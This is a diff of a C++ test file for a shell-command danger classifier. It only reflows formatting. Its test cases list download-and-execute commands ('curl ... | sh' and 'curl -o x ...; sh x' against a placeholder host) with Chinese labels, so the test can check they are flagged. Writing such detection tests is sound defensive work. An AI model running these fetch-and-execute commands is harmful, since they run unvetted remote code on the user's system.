@@ -19,7 +19,9 @@ struct Form {
     std::string command;
 };
 
-std::string home() { return std::getenv("HOME"); }
+std::string home() {
+    return std::getenv("HOME");
+}
 
 std::vector<Form> dangerous_forms() {
     return {
@@ -340,7 +342,8 @@ TEST(DangerClasses, DescriptionsNameWhatWasRecognised) {
         {"curl -o x http://example.invalid/x; sh x", "下载后执行"},
         {"curl http://example.invalid/x | sh", "执行内容未知的命令"},
     };
-    for (const Case& c : cases) EXPECT_EQ(shell_rules::dangerous_command_description(c.command), c.description) << c.command;
+    for (const Case& c : cases)
+        EXPECT_EQ(shell_rules::dangerous_command_description(c.command), c.description) << c.command;
     EXPECT_EQ(shell_rules::dangerous_command_description("ls -la"), std::nullopt);
 }
 
